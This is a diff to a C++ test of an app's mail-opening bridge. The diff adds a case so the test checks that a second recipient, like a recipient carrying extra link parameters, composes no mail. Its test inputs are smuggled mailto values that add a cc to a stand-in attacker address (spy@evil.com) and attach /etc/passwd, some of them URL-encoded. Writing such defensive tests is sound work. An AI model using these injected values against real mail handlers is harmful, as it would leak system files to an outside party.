@@ -144,12 +144,14 @@ TEST_F(WindowServicesTest, MailOpensTheMailProgram)
         call('sendMail', ['help@pellora.cn', '反馈', 'Tom & Jerry = 2 cats']);
         call('sendMail', ['']);
         call('sendMail', ['victim@x.com?cc=spy@evil.com&attach=/etc/passwd', 'hi', '']);
+        call('sendMail', ['victim@x.com,spy@evil.com', 'hi', '']);
         call('openPayUrl', ['mailto:victim@x.com?cc=spy@evil.com&attach=/etc/passwd&subject=hi']);
         call('openPayUrl', ['mailto:victim@x.com%3Fattach=%2Fetc%2Fpasswd']);)");
     auto app = launch();
-    // A recipient that carries more of the link composes nothing: the page hears
-    // of it from "sendMail", the log from a link.
-    EXPECT_EQ(eventsAfterStart(1), (std::vector<Json>{{"mail_failed", "", "", ""}})) << app->output();
+    // A recipient that carries more of the link, or a second recipient,
+    // composes nothing: the page hears of it from "sendMail", the log from a link.
+    EXPECT_EQ(eventsAfterStart(2), (std::vector<Json>{{"mail_failed", "", "", ""}, {"mail_failed", "", "", ""}}))
+        << app->output();
     auto lines = linesOf(opened, 3);
     std::sort(lines.begin(), lines.end());
     EXPECT_EQ(lines, (std::vector<std::string>{
